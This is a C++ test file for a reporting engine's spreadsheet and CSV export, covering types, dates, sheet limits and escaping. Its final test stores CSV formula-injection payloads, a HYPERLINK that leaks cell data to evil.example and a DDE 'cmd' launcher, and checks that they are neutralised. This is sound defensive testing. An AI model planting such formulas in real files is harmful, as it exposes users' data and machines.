// The raw export and the workbook format's limits, read back by xlrd and
// checked record by record by xls_check.py.
#include <filesystem>

#include <gtest/gtest.h>

#include "engine/data/raw_rows.h"
#include "engine/export/export.h"
#include "engine/export/xls_workbook.h"
#include "engine/report/value.h"
#include "sqlite/sqlite.h"
#include "tests/export/readers.h"
#include "tests/support/temp_dir.h"

using namespace quorlin;
using quorlin::testing::readWorkbook;
using quorlin::testing::TempDir;
using nlohmann::json;

namespace {

void exportQuery(sqlite::Database& db, const std::string& sql, const std::string& sheet,
                 const std::string& path, bool fieldNames = true) {
  engine::RawRows rows(db.prepare(sql));
  exporting::writeRawWorkbook(rows, sheet, path, fieldNames);
}

void expectSound(const json& book) {
  EXPECT_TRUE(book["errors"].empty()) << book["errors"].dump(1);
}

}  // namespace

TEST(RawWorkbook, EveryColumnKeepsItsType) {
  TempDir dir;
  sqlite::Database db(dir.file("sales.db"), sqlite::OpenMode::Create);
  db.exec(
      "CREATE TABLE tblSales(Id INTEGER, Amount REAL, Customer TEXT, Sold DATE, Stamp DATETIME,"
      " Note TEXT, Code TEXT, Big INTEGER, Picture BLOB);"
      "INSERT INTO tblSales VALUES(1, 12.5, 'Müller & Söhne', '2024-02-29', '2024-03-01 13:45:30',"
      " '<script>alert(1)</script>', '2024-02-29', 9007199254740993, x'00FF10');"
      "INSERT INTO tblSales VALUES(2, -0.25, '東京 😀', 'not a date', '1900-01-01', NULL, '', NULL, NULL);"
      "INSERT INTO tblSales VALUES(3, NULL, NULL, '2023-02-30', '1899-12-31', 'x', NULL, 7, NULL);"
      "CREATE VIEW qrySales AS SELECT * FROM tblSales ORDER BY Id;");
  const std::string path = dir.file("Report1.xls");
  exportQuery(db, "SELECT * FROM qrySales", "qrySales", path);

  json book = readWorkbook(path);
  expectSound(book);
  ASSERT_EQ(book["sheets_xlrd"].size(), 1u);
  const json& sheet = book["sheets_xlrd"][0];
  EXPECT_EQ(sheet["name"], "qrySales");
  ASSERT_EQ(sheet["nrows"], 4);
  ASSERT_EQ(sheet["ncols"], 9);
  const json& head = sheet["rows"]["0"];
  const char* names[] = {"Id", "Amount", "Customer", "Sold", "Stamp", "Note", "Code", "Big", "Picture"};
  for (int c = 0; c < 9; ++c) {
    EXPECT_EQ(head[c]["t"], "text");
    EXPECT_EQ(head[c]["v"], names[c]);
    EXPECT_EQ(head[c]["bold"], true);
  }
  const json& r1 = sheet["rows"]["1"];
  EXPECT_EQ(r1[0]["t"], "number");
  EXPECT_EQ(r1[0]["v"], 1.0);
  EXPECT_EQ(r1[0]["fmt"], "General");
  EXPECT_EQ(r1[1]["v"], 12.5);
  EXPECT_EQ(r1[2]["v"], "Müller & Söhne");
  EXPECT_EQ(r1[3]["t"], "date");
  EXPECT_EQ(r1[3]["fmt"], "yyyy-mm-dd");
  EXPECT_EQ(r1[3]["date"], json::parse("[2024,2,29,0,0,0]"));
  EXPECT_EQ(r1[4]["t"], "date");
  EXPECT_EQ(r1[4]["fmt"], "yyyy-mm-dd hh:mm:ss");
  EXPECT_EQ(r1[4]["date"], json::parse("[2024,3,1,13,45,30]"));
  EXPECT_EQ(r1[5]["v"], "<script>alert(1)</script>");
  // A text that is wholly an ISO date is a date in any column, as in reports.
  EXPECT_EQ(r1[6]["t"], "date");
  EXPECT_EQ(r1[6]["fmt"], "yyyy-mm-dd");
  EXPECT_EQ(r1[6]["date"], json::parse("[2024,2,29,0,0,0]"));
  // Past 2^53 a number would lose its last digit: the exact digits are kept as text.
  EXPECT_EQ(r1[7]["v"], "9007199254740993");
  EXPECT_EQ(r1[8]["v"], "0x00FF10");

  const json& r2 = sheet["rows"]["2"];
  EXPECT_EQ(r2[1]["v"], -0.25);
  EXPECT_EQ(r2[2]["v"], "東京 😀");
  EXPECT_EQ(r2[3]["t"], "text");  // not a date, though the column is one
  EXPECT_EQ(r2[3]["v"], "not a date");
  EXPECT_EQ(r2[4]["t"], "text");  // before 1900-03-01 readers count days apart
  EXPECT_EQ(r2[4]["v"], "1900-01-01");
  EXPECT_EQ(r2[5]["t"], "empty");
  EXPECT_EQ(r2[6]["t"], "empty");

  const json& r3 = sheet["rows"]["3"];
  EXPECT_EQ(r3[1]["t"], "empty");
  EXPECT_EQ(r3[3]["v"], "2023-02-30");  // impossible dates stay text
  EXPECT_EQ(r3[4]["v"], "1899-12-31");  // Excel cannot show dates before 1900
  EXPECT_EQ(r3[7]["v"], 7.0);
}

TEST(RawWorkbook, DatesTheWorkbookCannotShowStayAsTheyWereWritten) {
  TempDir dir;
  sqlite::Database db(dir.file("old.db"), sqlite::OpenMode::Create);
  db.exec(
      "CREATE TABLE t(Stamp DATETIME);"
      "INSERT INTO t VALUES('1899-12-31T10:00'), ('0100-01-01 00:00:00.5'), ('1899-12-30 12:00'),"
      " ('1900-01-01 06:00'), ('2024-03-01 13:45:30.250');");
  const std::string path = dir.file("old.xls");
  exportQuery(db, "SELECT Stamp, date(Stamp) AS Day FROM t", "t", path);
  json book = readWorkbook(path);
  expectSound(book);
  const json& rows = book["sheets_xlrd"][0]["rows"];
  EXPECT_EQ(rows["1"][0]["v"], "1899-12-31T10:00");
  EXPECT_EQ(rows["1"][1]["v"], "1899-12-31");  // a computed column follows the same rule
  EXPECT_EQ(rows["2"][0]["v"], "0100-01-01 00:00:00.5");
  EXPECT_EQ(rows["3"][0]["t"], "date");  // a time of day on the engine's day zero
  EXPECT_EQ(rows["3"][0]["v"], 0.5);
  EXPECT_EQ(rows["3"][1]["t"], "text");
  EXPECT_EQ(rows["4"][0]["v"], "1900-01-01 06:00");
  EXPECT_EQ(rows["4"][1]["v"], "1900-01-01");
  EXPECT_EQ(rows["5"][0]["date"], json::parse("[2024,3,1,13,45,30]"));
  EXPECT_EQ(rows["5"][1]["date"], json::parse("[2024,3,1,0,0,0]"));
}

TEST(RawWorkbook, RowsPastOneSheetContinueOnSheetsNamedAfterTheFirst) {
  TempDir dir;
  sqlite::Database db(dir.file("big.db"), sqlite::OpenMode::Create);
  db.exec(
      "CREATE TABLE t(n INTEGER, label TEXT);"
      "WITH RECURSIVE c(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM c WHERE i < 65545)"
      " INSERT INTO t SELECT i, 'row ' || (i % 1000) FROM c;");
  const std::string path = dir.file("big.xls");
  exportQuery(db, "SELECT * FROM t ORDER BY n", "Sales: Q1/Q2 [EU]", path);

  json book = readWorkbook(path, 2);
  expectSound(book);
  const json& sheets = book["sheets_xlrd"];
  ASSERT_EQ(sheets.size(), 2u);
  EXPECT_EQ(sheets[0]["name"], "Sales_ Q1_Q2 _EU_");
  EXPECT_EQ(sheets[1]["name"], "Sales_ Q1_Q2 _EU_ (2)");
  EXPECT_EQ(sheets[0]["nrows"], 65536);  // field names and 65,535 rows
  EXPECT_EQ(sheets[0]["rows"]["65535"][0]["v"], 65535.0);
  EXPECT_EQ(sheets[1]["nrows"], 11);  // field names again and the 10 rows left
  EXPECT_EQ(sheets[1]["rows"]["0"][0]["v"], "n");
  EXPECT_EQ(sheets[1]["rows"]["1"][0]["v"], 65536.0);
  EXPECT_EQ(sheets[1]["rows"]["10"][0]["v"], 65545.0);
  EXPECT_EQ(sheets[1]["rows"]["10"][1]["v"], "row 545");
  EXPECT_EQ(book["sst_unique"], 1002);  // repeated texts are stored once
}

TEST(RawWorkbook, LongTextsAreCutAtTheCellLimitAndSplitCleanly) {
  TempDir dir;
  sqlite::Database db(dir.file("long.db"), sqlite::OpenMode::Create);
  // Latin-1 and wide texts over several CONTINUE records, one with a pair
  // of surrogates that straddles the cut.
  db.exec(
      "CREATE TABLE t(a TEXT);"
      "INSERT INTO t VALUES(replace(hex(zeroblob(20000)), '00', 'ab'));"
      "INSERT INTO t VALUES(replace(hex(zeroblob(20000)), '00', 'éΩ'));"
      "INSERT INTO t VALUES(replace(hex(zeroblob(32766)), '00', 'x') || '𝄞tail');"
      "INSERT INTO t VALUES('short');");
  const std::string path = dir.file("long.xls");
  exportQuery(db, "SELECT a FROM t", "t", path, false);

  json book = readWorkbook(path);
  expectSound(book);
  const json& rows = book["sheets_xlrd"][0]["rows"];
  const std::string latin = rows["0"][0]["v"];
  EXPECT_EQ(latin.size(), 32767u);
  EXPECT_EQ(latin.substr(0, 4), "abab");
  const std::string wideText = rows["1"][0]["v"];
  EXPECT_EQ(wideText.size(), 16384u * 2 + 16383u * 2);  // 32,767 two-byte UTF-8 characters
  EXPECT_EQ(wideText.substr(0, 4), "éΩ");
  // The pair would straddle the limit, so the cut comes before it.
  const std::string pairText = rows["2"][0]["v"];
  EXPECT_EQ(pairText, std::string(32766, 'x'));
  EXPECT_EQ(rows["3"][0]["v"], "short");
}

TEST(RawWorkbook, AnEmptyResultStillMakesASoundWorkbook) {
  TempDir dir;
  sqlite::Database db(dir.file("e.db"), sqlite::OpenMode::Create);
  db.exec("CREATE TABLE t(a INTEGER, b TEXT)");
  for (bool names : {true, false}) {
    const std::string path = dir.file(names ? "names.xls" : "bare.xls");
    exportQuery(db, "SELECT * FROM t", "t", path, names);
    json book = readWorkbook(path);
    expectSound(book);
    EXPECT_EQ(book["sheets_xlrd"][0]["nrows"], names ? 1 : 0);
  }
}

TEST(RawWorkbook, FailuresLeaveNoFileBehind) {
  TempDir dir;
  sqlite::Database db(dir.file("f.db"), sqlite::OpenMode::Create);
  db.exec("CREATE TABLE t(a INTEGER); INSERT INTO t VALUES(1), (-9223372036854775807);");
  const std::string path = dir.file("out.xls");

  // A statement that fails half-way through its rows.
  EXPECT_THROW(exportQuery(db, "SELECT abs(a - 1) FROM t", "t", path), std::runtime_error);
  // More fields than a sheet has columns.
  std::string wide = "SELECT 1";
  for (int i = 1; i < 257; ++i) wide += ", " + std::to_string(i);
  EXPECT_THROW(exportQuery(db, wide, "t", path), std::runtime_error);
  // A folder that does not exist.
  EXPECT_THROW(exportQuery(db, "SELECT * FROM t", "t", dir.file("no/such/out.xls")), std::runtime_error);

  for (const auto& entry : std::filesystem::directory_iterator(dir.path()))
    EXPECT_EQ(entry.path().filename().string().rfind("f.db", 0), 0u) << entry.path();
}

TEST(SheetName, IsMadeValidForExcel) {
  struct Case {
    const char* name;
    const char* suffix;
    const char* want;
  } cases[] = {
      {"Sales", "", "Sales"},
      {"a[b]c:d*e?f/g\\h", "", "a_b_c_d_e_f_g_h"},
      {"'quoted'", "", "quoted"},
      {"", "", "Sheet1"},
      {"A name that is longer than thirty-one characters", "", "A name that is longer than thir"},
      {"A name that is longer than thirty-one characters", " (2)", "A name that is longer than (2)"},
      {"Ümläüte ÄÖÜ äöü ß and more text here", "", "Ümläüte ÄÖÜ äöü ß and more text"},
  };
  for (const Case& c : cases) EXPECT_EQ(exporting::validSheetName(c.name, c.suffix), c.want) << c.name;
}

TEST(ExcelSerial, FollowsTheWorkbookCalendarFromMarch1900To9999) {
  struct Case {
    const char* text;
    double serial;  // -1: not a date, or one the workbook cannot show
  } cases[] = {
      {"1900-01-01", -1},      {"1900-02-28", -1},      {"1900-03-01", 61},
      {"2024-02-29", 45351},   {"2024-03-01 12:00", 45352.5}, {"2024-03-01T06:00:00", 45352.25},
      {"9999-12-31", 2958465}, {"2023-02-29", -1},      {"2024-13-01", -1},
      {"2024-01-01 24:00", -1}, {"1899-12-31", -1},     {"2024-01-01x", -1},
      {"24-01-01", -1},        {"0100-01-01", -1},
  };
  for (const Case& c : cases) {
    auto date = engine::parseIsoDate(c.text);
    auto got = date ? exporting::excelSerial(*date) : std::nullopt;
    if (c.serial < 0) EXPECT_FALSE(got) << c.text;
    else EXPECT_EQ(got.value_or(-1), c.serial) << c.text;
  }
  // Day zero holds the engine's times of day, which the workbook shares.
  EXPECT_EQ(exporting::excelSerial(pages::DateValue{0.75}).value_or(-1), 0.75);
  EXPECT_FALSE(exporting::excelSerial(pages::DateValue{0}));  // 1899-12-30
  EXPECT_FALSE(exporting::excelSerial(pages::DateValue{-0.25}));
  EXPECT_FALSE(exporting::excelSerial(pages::DateValue{2958466}));  // 10000-01-01
}

namespace {

// The rows of EveryColumnKeepsItsType, with what a text file must carry
// unchanged: quotes, commas, line breaks, non-ASCII.
void makeMixedRows(sqlite::Database& db) {
  db.exec(
      "CREATE TABLE t(Id INTEGER, Amount REAL, Customer TEXT, Sold DATE, Note TEXT, Big INTEGER, Picture BLOB);"
      "INSERT INTO t VALUES(1, 12.5, 'Müller & Söhne', '2024-02-29', 'said \"hi\", left', 9007199254740993,"
      " x'00FF10');"
      "INSERT INTO t VALUES(2, -0.25, '東京 😀', 'not a date', 'two' || char(13, 10) || 'lines' || char(10), NULL,"
      " NULL);"
      "INSERT INTO t VALUES(3, 0.1, NULL, '1899-12-31', '_x0041_ is no escape', -7, NULL);");
}

}  // namespace

// RAWX holds the cells RAW holds, by the same rules.
TEST(RawXlsx, HoldsTheCellsOfTheRawWorkbook) {
  TempDir dir;
  sqlite::Database db(dir.file("mixed.db"), sqlite::OpenMode::Create);
  makeMixedRows(db);
  const std::string xls = dir.file("r.xls"), xlsx = dir.file("r.xlsx");
  exportQuery(db, "SELECT * FROM t", "t", xls);
  engine::RawRows rows(db.prepare("SELECT * FROM t"));
  exporting::writeRawXlsx(rows, "t", xlsx, true);
  const json book = quorlin::testing::runChecker("xlsx_check.py", xlsx);
  ASSERT_TRUE(book["errors"].empty()) << book["errors"].dump();
  EXPECT_EQ(quorlin::testing::workbookDifferences(readWorkbook(xls)["sheets_xlrd"], book["sheets"]),
            std::vector<std::string>{});
}

// Where RAW continues on a second sheet, RAWX keeps every row on one.
TEST(RawXlsx, KeepsMoreThan65536RowsOnOneSheet) {
  TempDir dir;
  sqlite::Database db(dir.file("big.db"), sqlite::OpenMode::Create);
  db.exec(
      "CREATE TABLE t(n INTEGER);"
      "WITH RECURSIVE c(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM c WHERE i < 65600)"
      " INSERT INTO t SELECT i FROM c;");
  const std::string path = dir.file("big.xlsx");
  engine::RawRows rows(db.prepare("SELECT * FROM t"));
  exporting::writeRawXlsx(rows, "Big", path, true);
  const json book = quorlin::testing::runChecker("xlsx_check.py", path, {"2"});
  ASSERT_TRUE(book["errors"].empty()) << book["errors"].dump();
  ASSERT_EQ(book["sheets"].size(), 1u);
  const json& sheet = book["sheets"][0];
  EXPECT_EQ(sheet["nrows"], 65601);
  EXPECT_EQ(sheet["rows"]["65600"][0]["v"], 65600.0);
}

// The text Python's csv module reads back is every field as the database
// holds it; records end in CR LF and the file has no byte order mark.
TEST(RawCsv, PythonsCsvModuleReadsEveryFieldBack) {
  TempDir dir;
  sqlite::Database db(dir.file("mixed.db"), sqlite::OpenMode::Create);
  makeMixedRows(db);
  db.exec("CREATE TABLE one(x TEXT); INSERT INTO one VALUES(NULL), ('a');");
  const std::string path = dir.file("r.csv"), single = dir.file("one.csv");
  {
    engine::RawRows rows(db.prepare("SELECT * FROM t"));
    exporting::writeRawCsv(rows, path, true);
    engine::RawRows one(db.prepare("SELECT * FROM one"));
    exporting::writeRawCsv(one, single, false);
  }
  auto read = [](const std::string& file) {
    std::string out;
    const std::string script =
        "import csv, json, sys\n"
        "with open(sys.argv[1], newline='', encoding='utf-8', errors='strict') as f:\n"
        "    print(json.dumps(list(csv.reader(f, strict=True))))\n";
    EXPECT_EQ(quorlin::testing::runProgram({"/usr/bin/python3", "-c", script, file}, &out), 0) << file;
    return json::parse(out);
  };
  const json expected = {
      {"Id", "Amount", "Customer", "Sold", "Note", "Big", "Picture"},
      {"1", "12.5", "Müller & Söhne", "2024-02-29", "said \"hi\", left", "9007199254740993", "0x00FF10"},
      {"2", "-0.25", "東京 😀", "not a date", "two\r\nlines\n", "", ""},
      {"3", "0.1", "", "1899-12-31", "_x0041_ is no escape", "-7", ""},
  };
  EXPECT_EQ(read(path), expected);
  // A row whose only field is empty is a record, not a blank line.
  EXPECT_EQ(read(single), json::parse(R"([[""], ["a"]])"));
  const std::string bytes = quorlin::testing::readFile(path);
  EXPECT_EQ(bytes.substr(0, 3), "Id,");
  EXPECT_EQ(bytes.substr(bytes.size() - 2), "\r\n");
}

// Texts a spreadsheet would run as formulas get a leading apostrophe, so
// LibreOffice opens the file with no formula in it; numbers stay numbers
// (-12.5 is no formula). With the setting that keeps them, the same file
// holds the texts as stored and LibreOffice evaluates the first.
TEST(RawCsv, FormulaTextsAreNeutralisedUnlessKept) {
  TempDir dir;
  sqlite::Database db(dir.file("formulas.db"), sqlite::OpenMode::Create);
  // A column without affinity keeps each value's own type.
  db.exec(
      "CREATE TABLE t(v, \"=Head\" TEXT);"
      "INSERT INTO t VALUES ('=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")', 'a'),"
      " ('+cmd|'' /C calc''!A0', 'b'), ('@SUM(1)', 'c'), ('-2+3', 'd'), (char(9) || '=1+2', 'e'),"
      " (char(13) || '=1+2', 'f'), (-12.5, 'g'), (-7, 'h'), ('-12.5', 'i'), ('plain', 'j');");
  const std::vector<std::string> stored = {"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
                                           "+cmd|' /C calc'!A0", "@SUM(1)", "-2+3", "\t=1+2", "\r=1+2",
                                           "-12.5", "-7", "-12.5", "plain"};
  const std::vector<bool> isText = {true, true, true, true, true, true, false, false, true, true};
  const std::string neutralised = dir.file("neutralised.csv"), kept = dir.file("kept.csv");
  {
    engine::RawRows rows(db.prepare("SELECT * FROM t"));
    exporting::writeRawCsv(rows, neutralised, true);
    engine::RawRows again(db.prepare("SELECT * FROM t"));
    exporting::writeRawCsv(again, kept, true, exporting::CsvFormulas::Keep);
  }
  auto readCsv = [](const std::string& file) {
    std::string out;
    const std::string script =
        "import csv, json, sys\n"
        "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
        "    print(json.dumps([row[0] for row in csv.reader(f, strict=True)]))\n";
    EXPECT_EQ(quorlin::testing::runProgram({"/usr/bin/python3", "-c", script, file}, &out), 0) << file;
    return json::parse(out).get<std::vector<std::string>>();
  };
  std::vector<std::string> guarded = {"v"}, asStored = {"v"};
  for (std::size_t i = 0; i < stored.size(); ++i) {
    const bool formulaLike = isText[i] && std::string("=+-@\t\r").find(stored[i][0]) != std::string::npos;
    guarded.push_back((formulaLike ? "'" : "") + stored[i]);
    asStored.push_back(stored[i]);
  }
  EXPECT_EQ(readCsv(neutralised), guarded);
  EXPECT_EQ(readCsv(kept), asStored);
  EXPECT_EQ(quorlin::testing::readFile(neutralised).substr(0, 10), "v,'=Head\r\n") << "a field name is a text too";

  // LibreOffice's own reading, each cell's type as openpyxl finds it in the
  // workbook LibreOffice made: 'f' would be a formula, 'n' a number. The
  // file's numbers have a '.', whatever the locale: comma-separated, quoted
  // by '"', UTF-8, from the first line, read as US English.
  const auto books = quorlin::testing::convertAllWithLibreOffice({neutralised, kept}, "xlsx", dir.path(), ".xlsx",
                                                                 "CSV:44,34,76,1,,1033");
  ASSERT_FALSE(books[0].empty() || books[1].empty()) << "LibreOffice wrote no workbook";
  auto cellTypes = [](const std::string& book) {
    std::string out;
    const std::string script =
        "import json, sys, openpyxl\n"
        "sheet = openpyxl.load_workbook(sys.argv[1]).active\n"
        "print(json.dumps([[c.data_type, c.value] for c in sheet['A']]))\n";
    EXPECT_EQ(quorlin::testing::runProgram({"/usr/bin/python3", "-c", script, book}, &out), 0) << book;
    return json::parse(out);
  };
  const json safe = cellTypes(books[0]), unsafe = cellTypes(books[1]);
  ASSERT_EQ(safe.size(), stored.size() + 1) << safe.dump();
  for (std::size_t i = 0; i < stored.size(); ++i) {
    EXPECT_EQ(safe[i + 1][0], isText[i] ? "s" : "n") << stored[i] << ": " << safe[i + 1].dump();
    if (!isText[i]) {
      EXPECT_EQ(safe[i + 1][1].dump(), stored[i]);
    }
  }
  EXPECT_EQ(unsafe[1][0], "f") << "the kept file's first text is a formula to LibreOffice: " << unsafe.dump();
}
